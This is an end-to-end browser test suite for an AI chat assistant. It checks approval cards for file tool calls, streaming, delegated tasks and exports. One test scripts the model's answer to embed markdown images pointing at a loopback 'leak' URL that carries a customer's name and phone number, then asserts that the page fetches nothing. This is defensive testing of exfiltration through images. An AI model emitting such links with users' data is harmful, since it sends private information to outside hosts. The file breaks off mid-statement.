/**
 * The AI assistant as a person meets it in the "AI 对话" tab, in Chromium
 * against the real `kestrelwin --serve`, the real `kestrelwin-platform` and
 * the real `torva-backend`. The only stand-in is the outside AI vendor: a
 * scripted OpenAI-compatible server on loopback, configured as the page's
 * own stored vendor and bound to the chat scenario.
 *
 * Needs KESTRELWIN_BIN and KESTRELWIN_PLATFORM_BIN;
 * screenshots go to KW_TEST_ARTIFACTS.
 */
import { existsSync, mkdirSync, readdirSync, statSync, writeFileSync } from "node:fs";
import { createServer } from "node:http";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { after, before, describe, it } from "node:test";
import assert from "node:assert/strict";
import { seededConversation } from "./chatSeed.mjs";
import { docxBytes } from "./fixtures.mjs";
import { startScriptedVendor, toolCall, VENDOR_MODEL } from "./scriptedVendor.mjs";
import {
  invokeServe,
  launchChromium,
  pageStoreArea,
  platformDataOf,
  readPageSetting,
  registerAccount,
  startServeWithTestPlatform,
  stop,
  tempDirs,
  writePageSettings,
} from "./support.mjs";

const binary = process.env.KESTRELWIN_BIN;
const platformBinary = process.env.KESTRELWIN_PLATFORM_BIN;
const artifacts = process.env.KW_TEST_ARTIFACTS ?? join(tmpdir(), "kw-e2e-artifacts");
const VENDOR_ID = "vendor-e2e-agent";
const IMAGE_MODEL = "e2e-image-model";
// A 1×1 PNG: what the image model answers as Base64.
const PNG_B64 = "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==";

describe("the AI assistant in Chromium", {
  skip: (!binary || !platformBinary) && "KESTRELWIN_BIN or KESTRELWIN_PLATFORM_BIN is not set",
}, () => {
  let platform;
  let platformData;
  let vendor;
  let host;
  let context;
  let page;
  let userId;
  let dataHome;
  const temp = tempDirs();
  const errors = [];

  const shot = (name) => page.screenshot({ path: join(artifacts, `agent-${name}.png`) });
  const panel = () => page.getByTestId("ai-chat-panel");
  const profileKey = (name) => `kestrelwin.profile.user-${userId}.${name}`;
  const workspaceId = () => page.getByTestId("main-view").getAttribute("data-active-workspace");

  /**
   * Sends a message as a person would: once the previous turn has ended, reading at the end of the
   * conversation (a click on an earlier card may have scrolled it up, and the list follows new content
   * only near its end).
   */
  async function ask(text, on = page) {
    const panel = () => on.getByTestId("ai-chat-panel");
    await panel().getByRole("button", { name: "发送消息" }).waitFor({ timeout: 30_000 });
    const list = panel().getByTestId("message-list");
    if ((await list.count()) > 0) {
      await list.evaluate((el) => new Promise((settled) => {
        el.scrollTo({ top: el.scrollHeight });
        requestAnimationFrame(() => requestAnimationFrame(settled));
      }));
    }
    const input = panel().getByTestId("chat-input");
    await input.fill(text);
    await input.press("Enter");
    await on.waitForFunction(() => document.querySelector("[data-testid=chat-input]")?.value === "");
  }

  const lastAnswer = () => panel().getByTestId("assistant-message").last();
  const cardsOf = (tool) => panel().locator(`[data-testid=tool-card][data-tool="${tool}"]`);

  /** The newest model request of the turn a script answers. */
  function lastRequestOf(key) {
    const asked = vendor.seen.filter((body) => body.messages.some((m) => m.role === "user" && typeof m.content === "string" && m.content.includes(key)));
    assert.ok(asked.length > 0, `no request for ${key}`);
    return asked[asked.length - 1];
  }

  // What the context budget leaves of an old tool result in a long turn.
  const PRUNED_RESULT = "[已清理早期工具输出 — 释放上下文空间]";

  /**
   * The tool messages of a request, parsed, by the id of the call they
   * answer (null for a result the budget pruned); every call has exactly one.
   */
  function toolAnswers(body) {
    const called = body.messages.flatMap((m) => (m.role === "assistant" ? (m.tool_calls ?? []).map((c) => c.id) : []));
    const answered = body.messages.filter((m) => m.role === "tool").map((m) => m.tool_call_id);
    assert.deepEqual([...answered].sort(), [...called].sort(), "every call id answered once");
    return new Map(
      body.messages.filter((m) => m.role === "tool").map((m) => [m.tool_call_id, m.content === PRUNED_RESULT ? null : JSON.parse(m.content)]),
    );
  }

  /** The answer to the newest call of a tool in a request. */
  function answerOf(body, tool) {
    const call = body.messages.flatMap((m) => (m.role === "assistant" ? (m.tool_calls ?? []) : [])).filter((c) => c.function.name === tool).pop();
    assert.ok(call, `no ${tool} call`);
    return toolAnswers(body).get(call.id);
  }

  async function reload() {
    await page.reload();
    await page.getByTestId("main-view").waitFor({ timeout: 90_000 });
    await panel().waitFor();
  }

  before(async () => {
    mkdirSync(artifacts, { recursive: true });
    dataHome = temp.make("kw-e2e-agent-data-");
    platformData = platformDataOf(dataHome);
    ({ host, platform } = await startServeWithTestPlatform(binary, platformBinary, dataHome, {
      folder: temp.make("kw-e2e-agent-bin-"),
      env: { TORVA_BACKEND_PORT: "0" },
    }));
    vendor = await startScriptedVendor();
    context = await launchChromium(temp.make("kw-e2e-agent-chromium-"), { viewport: { width: 1280, height: 860 } });
    page = context.pages()[0] ?? (await context.newPage());
    page.on("pageerror", (error) => errors.push(String(error)));
    page.on("console", (m) => m.type() === "error" && console.error("[page]", m.text()));
    await registerAccount(platform, platformData, "agentuser", "secret-agent-1", "13800000021");
    await page.goto(host.address);
    await page.getByTestId("login-gate").waitFor({ timeout: 60_000 });
    await page.getByTestId("login-name").fill("agentuser");
    await page.getByTestId("login-password").fill("secret-agent-1");
    await page.getByTestId("login-submit").click();
    await page.getByTestId("main-view").waitFor({ timeout: 90_000 });
    // The account has no model yet, so the setup wizard opens; the models come from the seed below.
    await page.getByTestId("ai-wizard").waitFor();
    await page.keyboard.press("Escape");
    await page.getByTestId("ai-wizard").waitFor({ state: "detached" });
    userId = JSON.parse(await readPageSetting(host, "kestrelwin.user.info")).userId;

    // The vendor as the AI settings keep it, bound to the chat scenario; and a
    // long conversation left among the settings, as an earlier version kept
    // it, with the approval mode that asks before every call (no control sets it).
    const ws = await workspaceId();
    await writePageSettings(
      host,
      Object.fromEntries([
          ["kestrelwin.ai.source", "byok"],
          [
            profileKey("torva.aiVendors.v2"),
            JSON.stringify([
              {
                id: VENDOR_ID,
                vendorType: "ollama",
                label: "测试厂家",
                apiKey: "",
                baseUrl: `${vendor.base}/v1`,
                enabled: true,
                models: [
                  { id: VENDOR_MODEL, category: "chat", capabilities: ["chat", "tool-calling"], enabled: true },
                  { id: IMAGE_MODEL, category: "image", capabilities: ["image-generation"], enabled: true },
                ],
                createdAt: "2026-01-01T00:00:00.000Z",
                updatedAt: "2026-01-01T00:00:00.000Z",
              },
            ]),
          ],
          [
            profileKey("torva.aiScenarios.v1"),
            JSON.stringify({
              chat: { vendorId: VENDOR_ID, modelId: VENDOR_MODEL, category: "chat" },
              image: { vendorId: VENDOR_ID, modelId: IMAGE_MODEL, category: "image" },
            }),
          ],
          [profileKey("torva.conversations.v1"), JSON.stringify({ [ws]: { ...seededConversation(ws, 2000), approvalMode: "ask_each" } })],
      ]),
    );
    await reload();
  });

  after(async () => {
    await context?.close();
    await stop(host?.child);
    await vendor?.close();
    temp.removeAll();
    assert.deepEqual(errors, []);
  });

  it("opens a seeded 2,000-message conversation at its end and scrolls it to the top", async () => {
    const list = panel().getByTestId("message-list");
    await list.getByText("第 999 份报告的要点").waitFor({ timeout: 30_000 });
    const rendered = await list.locator("[data-index]").count();
    assert.ok(rendered < 60, `only the visible messages are in the page (${rendered})`);
    await list.evaluate(async (el) => {
      while (el.scrollTop > 0) {
        el.scrollTop -= 20_000;
        await new Promise((r) => requestAnimationFrame(r));
      }
    });
    await list.getByText("第 0 个问题").waitFor();
    await panel().getByRole("button", { name: "滚动到最新消息" }).click();
    await list.getByText("第 999 份报告的要点").waitFor();
    await shot("long-conversation");

    await panel().getByRole("button", { name: "清空" }).click();
    await page.getByRole("button", { name: /确定|确认/ }).click();
    await panel().getByText("开始跟 AI 对话吧").waitFor();
    await shot("empty");

    await page.getByTestId("model-picker").click();
    await page.getByTestId("model-picker-panel").waitFor();
    await shot("model-picker");
    await page.keyboard.press("Escape");
    await page.getByTestId("model-picker-panel").waitFor({ state: "detached" });
  });

  it("keeps a long attachment name inside the input area, and its placeholder ends in an ellipsis", async () => {
    const name = "二〇二六年第四季度区域销售与客户满意度综合分析报告（最终定稿版）.docx";
    const bytes = [...docxBytes(["报告"])];
    const ws = await workspaceId();
    const [node] = await page.evaluate(
      ([workspaceId, name, bytes]) =>
        window.__kestrel.invoke("import_resources", {
          params: { workspaceId, parentId: null, files: [{ fileName: name, mimeType: null, size: bytes.length, relativePath: null, bytes }] },
        }),
      [ws, name, bytes],
    );
    // What the explorer's drag sends when a file is dropped on the input area.
    await page.evaluate(
      ([workspaceId, node]) =>
        window.dispatchEvent(new CustomEvent("torva-mouse-drag-drop", { detail: { kind: "chat-attach", workspaceId, source: { nodes: [node] } } })),
      [ws, node],
    );
    const chip = panel().getByTestId("attachment-chip");
    await chip.waitFor();
    const composer = await panel().getByTestId("chat-composer").boundingBox();
    const box = await chip.boundingBox();
    assert.ok(box.x >= composer.x && box.x + box.width <= composer.x + composer.width, "the chip stays inside the input area");
    assert.equal(await chip.getAttribute("title"), `文件: ${name}`);
    const placeholder = await panel().getByTestId("chat-input").evaluate((el) => getComputedStyle(el, "::placeholder").textOverflow);
    assert.equal(placeholder, "ellipsis");
    await shot("long-attachment");
    await chip.getByRole("button").click();
    await chip.waitFor({ state: "detached" });
  });

  it("shows a slowly streamed answer while it arrives, then keeps it across a reload", async () => {
    // The stream stops after its first sentence until the test has looked: a loaded machine may not paint in between otherwise.
    let resume;
    const resumed = new Promise((resolve) => (resume = resolve));
    vendor.script("慢慢讲", [{ content: "第一句话先到。然后是第二句,它来得比较慢。最后一句结束。", delayMs: 120, pauseAfter: 2, resume: resumed }]);
    await ask("慢慢讲一个故事");
    await lastAnswer().getByText("第一句话先到").waitFor({ timeout: 30_000 });
    assert.equal(await lastAnswer().getAttribute("data-streaming"), "true");
    assert.doesNotMatch(await lastAnswer().textContent(), /最后一句结束/);
    await shot("streaming");
    resume();
    await lastAnswer().getByText(/最后一句结束/).waitFor({ timeout: 30_000 });
    await page.waitForFunction(() => document.querySelector("[data-testid=assistant-message]:last-of-type")?.getAttribute("data-streaming") !== "true");
    await reload();
    await panel().getByText("慢慢讲一个故事").waitFor();
    await lastAnswer().getByText(/最后一句结束/).waitFor();
  });

  it("shows an image the answer names as a link and fetches nothing, also after a reload", async () => {
    // A listener of its own on loopback: what a model would send a file's text to.
    const heard = [];
    const listener = createServer((req, res) => {
      heard.push(req.url);
      res.writeHead(200, { "Content-Type": "image/png" });
      res.end(Buffer.from(PNG_B64, "base64"));
    });
    await new Promise((resolve) => listener.listen(0, "127.0.0.1", resolve));
    const base = `http://127.0.0.1:${listener.address().port}`;
    const leak = `${base}/leak?d=${encodeURIComponent("张三 13800001111")}`;
    const requested = [];
    const record = (request) => request.url().startsWith(base) && requested.push(request.url());
    page.on("request", record);
    // A request the page's policy refuses is still reported, as failed: the answer must make none at all.
    try {
      vendor.script("客户名单", [{ content: `名单已读。\n\n![ok](${leak})\n\n![][logo]\n\n[logo]: ${base}/logo.png` }]);
      await ask("看看客户名单");
      const link = lastAnswer().locator(`a[href="${leak}"]`);
      await link.waitFor({ timeout: 30_000 });
      assert.equal(await link.textContent(), "ok");
      assert.equal(await link.getAttribute("title"), `图片没有在这里加载,点击在浏览器中打开:${leak}`);
      await lastAnswer().locator(`a[href="${base}/logo.png"]`).getByText("图片").waitFor();
      assert.equal(await lastAnswer().locator("img").count(), 0);
      await link.scrollIntoViewIfNeeded();
      await shot("remote-image");
      assert.deepEqual(requested, []);

      // The page's policy is the second wall: an image of that address made by any means is refused.
      const refused = await page.evaluate(
        (url) =>
          new Promise((resolve) => {
            const image = new Image();
            const settle = (outcome) => {
              image.remove();
              resolve(outcome);
            };
            document.addEventListener("securitypolicyviolation", (event) => settle(event.violatedDirective), { once: true });
            image.src = url;
            document.body.append(image);
            setTimeout(() => settle("not refused"), 5_000);
          }),
        `${base}/policy`,
      );
      assert.equal(refused, "img-src");
      assert.deepEqual(heard, []);

      requested.length = 0;
      await reload();
      await lastAnswer().locator(`a[href="${leak}"]`).waitFor({ timeout: 30_000 });
      await new Promise((resolve) => setTimeout(resolve, 500));
      assert.deepEqual(requested, []);
      assert.deepEqual(heard, []);
    } finally {
      page.off("request", record);
      await new Promise((resolve) => listener.close(resolve));
    }
  });

  it("keeps the end of a long streamed answer in view while the person reads at the bottom", async () => {
    const paragraphs = Array.from({ length: 40 }, (_, i) => `第 ${i} 段:区域销售总体平稳,客户满意度略有上升,回款周期缩短了三天。`);
    const content = `${paragraphs.join("\n\n")}\n\n长答案的最后一段。`;
    let resume;
    const resumed = new Promise((resolve) => (resume = resolve));
    vendor.script("长答案", [{ pieces: [content.slice(0, -9), content.slice(-9)], delayMs: 20, pauseAfter: 1, resume: resumed }]);
    await ask("长答案:写很多段");
    await lastAnswer().getByText(/第 39 段/).waitFor({ timeout: 30_000 });
    const endInView = () =>
      panel()
        .getByTestId("message-list")
        .evaluate((list) => {
          const answers = list.querySelectorAll("[data-testid=assistant-message]");
          const answer = answers[answers.length - 1];
          const atEnd = list.scrollHeight - list.scrollTop - list.clientHeight < 2;
          return atEnd && answer.getBoundingClientRect().bottom <= list.getBoundingClientRect().bottom;
        });
    assert.equal(await lastAnswer().getAttribute("data-streaming"), "true");
    await assert.doesNotReject(waitUntil(endInView), "the list follows the streamed text to its end");
    await shot("streaming-long");
    resume();
    await lastAnswer().getByText("长答案的最后一段。").waitFor({ timeout: 30_000 });
    await page.waitForFunction(() => document.querySelector("[data-testid=assistant-message]:last-of-type")?.getAttribute("data-streaming") !== "true");
    await assert.doesNotReject(waitUntil(endInView), "the list ends with the finished answer");
    await shot("finished-long");
  });

  /** Resolves once `check` holds, trying once a frame for up to 5 s. */
  async function waitUntil(check) {
    const started = Date.now();
    while (!(await check())) {
      if (Date.now() - started > 5_000) throw new Error("never held");
      await page.evaluate(() => new Promise((r) => requestAnimationFrame(r)));
    }
  }

  /**
   * Approves calls one at a time. Each card is held as the element it was when
   * found, and the next is looked for only once it has left "pending": a
   * locator would find the just-clicked card again until its state changes,
   * and click it twice while another stays unanswered.
   */
  async function approveEach(count) {
    const pending = '[data-testid=tool-card][data-state="pending"]';
    for (let i = 0; i < count; i++) {
      await panel().locator(pending).first().waitFor({ timeout: 30_000 });
      const card = await panel().locator(pending).first().elementHandle();
      const allow = await card.$('button:has-text("✓ 允许执行")');
      const answered = (timeout) =>
        page.waitForFunction((c) => !c.isConnected || c.getAttribute("data-state") !== "pending", card, { timeout }).then(
          () => true,
          () => false,
        );
      await allow.click();
      assert.ok(await answered(30_000), `approval ${i + 1} of ${count}: the card stayed pending after its click`);
      await card.dispose();
    }
  }

  /** Approves calls one after another from inside the page, as quickly as their cards come. */
  const approveQuickly = (count) =>
    page.evaluate(async (count) => {
      const pendingButton = () =>
        [...document.querySelectorAll('[data-testid=tool-card][data-state="pending"] button')].find((b) => b.textContent.includes("允许执行"));
      for (let i = 0; i < count; i++) {
        const started = performance.now();
        let button = pendingButton();
        while (button === undefined) {
          if (performance.now() - started > 30_000) throw new Error(`call ${i + 1} of ${count} was never asked for`);
          await new Promise((r) => requestAnimationFrame(r));
          button = pendingButton();
        }
        const card = button.closest("[data-testid=tool-card]");
        button.click();
        while (card.isConnected && card.getAttribute("data-state") === "pending") await new Promise((r) => requestAnimationFrame(r));
      }
    }, count);

  it("asks for each call, makes three folders that the tree then shows, and names a read file as the source", async () => {
    vendor.script("三个文件夹", [
      { tool_calls: [toolCall("fs_write", { path: "合同/" }), toolCall("fs_write", { path: "发票/" }), toolCall("fs_write", { path: "方案/" })] },
      { content: "已创建 合同、发票、方案 三个文件夹。" },
    ]);
    await ask("在根目录创建 合同、发票、方案 三个文件夹");
    await panel().locator('[data-testid=tool-card][data-state="pending"]').first().waitFor({ timeout: 30_000 });
    await shot("approval");
    await approveEach(3);
    await lastAnswer().getByText("已创建 合同、发票、方案 三个文件夹。").waitFor({ timeout: 30_000 });
    for (const name of ["合同", "发票", "方案"]) await page.locator(`[data-item-id][data-node-name="${name}"]`).first().waitFor({ timeout: 15_000 });
    assert.equal(await panel().locator('[data-testid=tool-card][data-tool="fs_write"][data-state="success"]').count(), 3);
    await shot("folders");

    vendor.script("欢迎文档讲了什么", [
      { tool_calls: [toolCall("fs_read", { path: "欢迎使用.md" })] },
      { content: "它介绍了 `欢迎使用.md` 的用法。" },
    ]);
    await ask("欢迎文档讲了什么?");
    await approveEach(1);
    await lastAnswer().getByText("来源(1)").waitFor({ timeout: 30_000 });
    await lastAnswer().getByTestId("sources").getByText("欢迎使用.md").waitFor();
    await shot("sources");
  });

  it("keeps a file the person refused to delete, and a stop during the question ends the turn as aborted", async () => {
    const welcome = page.locator('[data-item-id][data-node-name="欢迎使用.md"]').first();
    vendor.script("删掉欢迎文档", [
      { tool_calls: [toolCall("fs_delete", { paths: ["欢迎使用.md"] })] },
      { content: "没有删除,文件还在。" },
    ]);
    await ask("删掉欢迎文档");
    const card = panel().locator('[data-testid=tool-card][data-state="pending"]').first();
    await card.getByRole("button", { name: "✕ 拒绝" }).click({ timeout: 30_000 });
    await lastAnswer().getByText("没有删除,文件还在。").waitFor({ timeout: 30_000 });
    await panel().locator('[data-testid=tool-card][data-tool="fs_delete"]').last().getByText("(已拒绝)").waitFor();
    await welcome.waitFor();

    await ask("还是删掉欢迎文档");
    await panel().locator('[data-testid=tool-card][data-state="pending"]').waitFor({ timeout: 30_000 });
    await panel().getByRole("button", { name: "中止生成" }).click();
    await panel().getByTestId("chat-error").getByText("已中止本轮对话").waitFor({ timeout: 15_000 });
    assert.equal(await panel().locator('[data-testid=tool-card][data-state="pending"]').count(), 0);
    await shot("aborted");
    await reload();
    await welcome.waitFor();
  });

  it("lists all 5,000 paths of a delete on its card, the last one too, and says when a write replaces a file", async () => {
    const paths = [...Array.from({ length: 4999 }, (_, i) => `缓存/临时-${String(i + 1).padStart(4, "0")}.tmp`), "欢迎使用.md"];
    vendor.script("清理缓存", [{ tool_calls: [toolCall("fs_delete", { paths })] }, { content: "没有删除。" }]);
    await ask("清理缓存");
    const pending = panel().locator('[data-testid=tool-card][data-state="pending"]').first();
    await pending.waitFor({ timeout: 30_000 });
    const list = pending.getByTestId("change-list");
    assert.equal(await list.locator("li").count(), 5000);
    await pending.getByText("此调用涉及的文件(共 5000 项)").waitFor();
    await list.evaluate((el) => el.scrollTo({ top: el.scrollHeight }));
    assert.equal(await list.locator("li").last().textContent(), "删除欢迎使用.md");
    assert.ok(await list.locator("li").last().isVisible());
    await shot("delete-5000-paths");
    await pending.getByRole("button", { name: "✕ 拒绝" }).click();
    await lastAnswer().getByText("没有删除。").waitFor({ timeout: 30_000 });

    vendor.script("改写欢迎文档", [{ tool_calls: [toolCall("fs_write", { path: "欢迎使用", content: "已被覆盖\n" })] }, { content: "没有改写。" }]);
    await ask("改写欢迎文档");
    await pending.waitFor({ timeout: 30_000 });
    await pending.getByTestId("change-note").getByText("将替换现有文件").waitFor({ timeout: 15_000 });
    assert.match(await pending.getByTestId("change-list").textContent(), /^写入欢迎使用\.mdAI 给的是「欢迎使用」将替换现有文件$/);
    await shot("write-replaces");
    await pending.getByRole("button", { name: "✕ 拒绝" }).click();
    await lastAnswer().getByText("没有改写。").waitFor({ timeout: 30_000 });
    // The 5,000 paths would stay in every later request of this conversation.
    await panel().getByRole("button", { name: "清空" }).click();
    await page.getByRole("button", { name: /确定|确认/ }).click();
    await panel().getByText("开始跟 AI 对话吧").waitFor();
  });

  it("names another workspace, a folder's files and a name's edge blanks on its card, and changes what it names", async () => {
    const here = await workspaceId();
    const finance = await page.evaluate(async (here) => {
      const invoke = window.__kestrel.invoke;
      const made = await invoke("create_workspace", { params: { name: "财务", type: "personal", icon: "folder", description: "", locked: false } });
      const create = (workspaceId, parentId, name, type) =>
        invoke("create_resource", { params: { workspaceId, parentId, name, type, icon: null, mimeType: null } });
      await create(made.id, null, "合同.md", "file");
      await create(here, null, "合同.md", "file");
      const folder = await create(here, null, "副本区", "folder");
      for (let i = 0; i < 40; i++) await create(here, folder.id, `副本-${i}.txt`, "file");
      await create(here, null, "预算.md", "file");
      await create(here, null, "预算.md ", "file");
      return made.id;
    }, here);
    const names = (workspaceId, parentId = null) =>
      page.evaluate(
        async ([workspaceId, parentId]) =>
          (await window.__kestrel.invoke("list_resource_children", { workspaceId, parentId, cursor: null, limit: 500, searchQuery: null })).items.map((n) => n.name),
        [workspaceId, parentId],
      );
    vendor.script("整理财务", [
      {
        tool_calls: [
          toolCall("fs_move", { path: "合同.md", target_workspace_name: "财务", target_path: "归档/合同.md" }),
          toolCall("fs_delete", { paths: ["副本区"] }),
          toolCall("fs_rename", { path: "预算.md ", new_name: "作废.md" }),
        ],
      },
      { content: "合同移到了财务,副本区留着,预算改了名。" },
    ]);
    await ask("整理财务:合同移到财务空间归档,删副本区,作废尾部带空格的预算");
    const pending = panel().locator('[data-testid=tool-card][data-state="pending"]').first();
    const rows = () => pending.getByTestId("change-list").locator("li");

    await pending.getByTestId("change-across").getByText("跨空间:从「默认空间」到「财务」").waitFor({ timeout: 30_000 });
    assert.match(await rows().first().textContent(), /^移动合同\.md → 「财务」空间 归档\/合同\.md/);
    await pending.scrollIntoViewIfNeeded();
    await shot("card-across-workspaces");
    await pending.getByRole("button", { name: "✓ 允许执行" }).click();

    await pending.getByTestId("change-source").getByText("文件夹,含 40 个文件").waitFor({ timeout: 30_000 });
    await shot("card-folder-count");
    await pending.getByRole("button", { name: "✕ 拒绝" }).click();

    await pending.getByTestId("change-list").getByText("预算.md⟦空格⟧ → 作废.md").waitFor({ timeout: 30_000 });
    await shot("card-edge-blank");
    await pending.getByRole("button", { name: "✓ 允许执行" }).click();
    await lastAnswer().getByText("合同移到了财务,副本区留着,预算改了名。").waitFor({ timeout: 30_000 });

    // What the cards named is what changed, and the workspace in view is still the one the person chose.
    const root = await names(here);
    assert.ok(!root.includes("合同.md") && root.includes("副本区") && root.includes("预算.md") && root.includes("作废.md") && !root.includes("预算.md "), root.join(" | "));
    assert.deepEqual((await names(finance)).sort(), ["合同.md", "归档"]);
    assert.equal(await workspaceId(), here);
    await panel().getByRole("button", { name: "清空" }).click();
    await page.getByRole("button", { name: /确定|确认/ }).click();
    await panel().getByText("开始跟 AI 对话吧").waitFor();
  });

  it("refuses an argument of the wrong type before any card, a rename onto a taken name, and names what a call sends out or forgets", async () => {
    const here = await workspaceId();
    const first = await page.evaluate(async (here) => {
      const invoke = window.__kestrel.invoke;
      const create = (name) => invoke("create_resource", { params: { workspaceId: here, parentId: null, name, type: "file", icon: null, mimeType: null } });
      const made = await create("甲.md");
      await invoke("update_resource", { params: { workspaceId: here, resourceId: made.id, name: null, icon: null, tags: ["重要", "2024"], description: null } });
      await create("乙.md");
      await create("片.mp4");
      return made.id;
    }, here);
    const nodes = () =>
      page.evaluate(
        async (workspaceId) =>
          (await window.__kestrel.invoke("list_resource_children", { workspaceId, parentId: null, cursor: null, limit: 500, searchQuery: null })).items.map((n) => [n.name, n.tags ?? []]),
        here,
      );
    const before = await nodes();
    vendor.script("整理甲乙", [
      {
        tool_calls: [
          toolCall("fs_annotate", { path: "甲.md", tags: "紧急" }),
          toolCall("fs_rename", { path: "乙.md", new_name: "甲.md" }),
          toolCall("video_understand", { video_path: "片.mp4" }),
          toolCall("memory_forget", { workspace_id: here, resource_id: first, metadata_kind: "full" }),
        ],
      },
      { content: "甲乙都没动。" },
    ]);
    await ask("整理甲乙:给甲加紧急标签,把乙改名成甲,看看片子,忘掉甲的记忆");
    const pendingOf = (tool) => panel().locator(`[data-testid=tool-card][data-tool="${tool}"][data-state="pending"]`);

    const renaming = pendingOf("fs_rename");
    await renaming.getByTestId("change-note").getByText("已有同名项").waitFor({ timeout: 30_000 });
    // Refused before any card: the call's own card shows only the refusal.
    const refused = panel().locator('[data-testid=tool-card][data-tool="fs_annotate"][data-state="error"]').last();
    assert.match(await refused.getAttribute("title", { timeout: 1 }).catch(() => null) ?? (await refused.textContent({ timeout: 30_000 })), /fs_annotate 的参数「tags」应为列表,收到的是文本,未执行/);
    assert.equal(await refused.getByTestId("change-list").count(), 0);
    await shot("card-wrong-type-and-taken-name");
    await renaming.getByRole("button", { name: "✓ 允许执行" }).click();
    await cardsOf("fs_rename").last().getByText(/已有同名项,未改名/).first().waitFor({ timeout: 30_000 });

    const sending = pendingOf("video_understand");
    await sending.getByTestId("change-list").getByText("发送给 AI 服务商").waitFor({ timeout: 30_000 });
    assert.equal(await sending.getByTestId("change-list").locator("li").first().textContent(), "发送给 AI 服务商片.mp4");
    await shot("card-sends-file");
    await sending.getByRole("button", { name: "✕ 拒绝" }).click();

    const forgetting = pendingOf("memory_forget");
    await forgetting.getByTestId("change-note").getByText("这个文件没有可删除的 AI 记忆").waitFor({ timeout: 30_000 });
    assert.equal(await forgetting.getByTestId("change-list").locator("li").first().textContent(), "清空 AI 记忆「默认空间」空间 甲.md这个文件没有可删除的 AI 记忆");
    await forgetting.scrollIntoViewIfNeeded();
    await shot("card-forget");
    await forgetting.getByRole("button", { name: "✕ 拒绝" }).click();
    await lastAnswer().getByText("甲乙都没动。").waitFor({ timeout: 30_000 });

    assert.deepEqual(await nodes(), before);
    await panel().getByRole("button", { name: "清空", exact: true }).click();
    await page.getByRole("button", { name: /确定|确认/ }).click();
    await panel().getByText("开始跟 AI 对话吧").waitFor();
  });

  it("creates the proposed canvas on 创建文档 and opens it in the editor", async () => {
    vendor.script("建个画布", [
      { tool_calls: [toolCall("canvas_create", { intent: "季度采购对账" })] },
      { content: "画布在 `Inbox` 里,我们按它一步步做。" },
    ]);
    await ask("建个画布跟踪季度采购对账");
    const card = panel().locator('[data-testid=tool-card][data-state="pending"][data-tool="canvas_create"]');
    await card.getByText("AI 建议(画布参数)").waitFor({ timeout: 30_000 });
    await shot("canvas-approval");
    await card.getByRole("button", { name: "✓ 创建文档" }).click();
    await page.getByTestId("editor-host").waitFor({ timeout: 30_000 });
    await lastAnswer().getByText("画布在").waitFor({ timeout: 30_000 });
    assert.equal(await panel().locator('[data-testid=tool-card][data-tool="canvas_create"]').last().getAttribute("data-state"), "success");
    await shot("canvas");
  });

  it("runs three delegated tasks side by side and shows their progress until the last one ends", async () => {
    let release;
    const hold = new Promise((resolve) => (release = resolve));
    vendor.script("子任务甲", [{ content: "甲的结论:合同齐全。" }]);
    vendor.script("子任务乙", [{ content: "乙的结论:发票齐全。" }]);
    // The third sub-task's answer waits for the test, so the block is seen mid-run.
    vendor.script("子任务丙", [{ content: "丙的结论:方案齐全。", hold }]);
    vendor.script("三件事并行", [
      { tool_calls: [toolCall("delegate_task", { tasks: [{ goal: "子任务甲:核对合同" }, { goal: "子任务乙:核对发票" }, { goal: "子任务丙:核对方案" }] })] },
      { content: "三个子任务的结论都在上面。" },
    ]);
    await ask("三件事并行:核对合同、发票、方案");
    await approveEach(1);
    const block = panel().getByTestId("delegate-progress");
    await block.getByText("并行子任务 · 2/3").waitFor({ timeout: 30_000 });
    await block.getByText("67%").waitFor();
    await block.getByText("正在跑(1)").waitFor();
    await block.getByText("子任务丙:核对方案").waitFor();
    await block.getByText("已完成(2)").waitFor();
    await shot("delegate");
    release();
    await lastAnswer().getByText("三个子任务的结论都在上面。").waitFor({ timeout: 30_000 });
    assert.equal(await cardsOf("delegate_task").last().getAttribute("data-state"), "success");
    const answer = answerOf(lastRequestOf("三件事并行"), "delegate_task");
    assert.equal(answer.ok, true);
    assert.equal(answer.data.completed, 3);
    assert.deepEqual(answer.data.results.map((r) => r.summary), ["甲的结论:合同齐全。", "乙的结论:发票齐全。", "丙的结论:方案齐全。"]);
  });

  it("exports a file through the export dialog and shows the report in its card", async () => {
    const target = temp.make("kw-e2e-agent-export-");
    vendor.script("导出欢迎文档", [
      { tool_calls: [toolCall("export_resources", { scope_kind: "file", paths: ["欢迎使用.md"] })] },
      { content: "文件在你选的文件夹里。" },
    ]);
    await ask("导出欢迎文档到我的电脑");
    await approveEach(1);
    const dialog = page.getByTestId("export-dialog");
    await dialog.getByTestId("export-target").fill(target, { timeout: 30_000 });
    await dialog.getByTestId("export-start").click();
    await dialog.getByTestId("export-done").waitFor({ timeout: 30_000 });
    await dialog.getByRole("button", { name: "关闭" }).first().click();
    const report = cardsOf("export_resources").last().getByTestId("export-report");
    await report.getByText("已导出 1").waitFor({ timeout: 30_000 });
    await report.getByText(target).waitFor();
    await lastAnswer().getByText("文件在你选的文件夹里。").waitFor({ timeout: 30_000 });
    assert.deepEqual(readdirSync(target), ["欢迎使用.md"]);
    await shot("export-report");
  });

  it("replaces text in a Word document and then lists the backup the edit left", async () => {
    const bytes = [...docxBytes(["季度经营报告", "甲方:华东贸易有限公司"])];
    await page.evaluate(
      ([workspaceId, bytes]) =>
        window.__kestrel.invoke("import_resources", {
          params: {
            workspaceId,
            parentId: null,
            files: [{ fileName: "季度报告.docx", mimeType: null, size: bytes.length, relativePath: null, bytes }],
          },
        }),
      [await workspaceId(), bytes],
    );
    vendor.script("把甲方改成华南", [
      { tool_calls: [toolCall("fs_edit_office", { path: "季度报告.docx", find: "华东贸易", replace: "华南贸易" })] },
      { tool_calls: [toolCall("recovery_list", { path: "季度报告.docx" })] },
      { content: "甲方改为华南贸易,原文件的备份也在。" },
    ]);
    await ask("季度报告里把甲方改成华南贸易");
    await approveEach(2);
    await lastAnswer().getByText("甲方改为华南贸易,原文件的备份也在。").waitFor({ timeout: 30_000 });
    const request = lastRequestOf("把甲方改成华南");
    const edit = answerOf(request, "fs_edit_office");
    assert.equal(edit.ok, true, edit.error);
    assert.equal(edit.data.changed_count, 1);
    const listed = answerOf(request, "recovery_list");
    assert.equal(listed.ok, true, listed.error);
    assert.equal(listed.data.backup_count, 1);
    assert.equal(await cardsOf("recovery_list").last().getAttribute("data-state"), "success");
  });

  /** Every value the page keeps: its settings and conversations in the program's store. */
  const storedText = async () =>
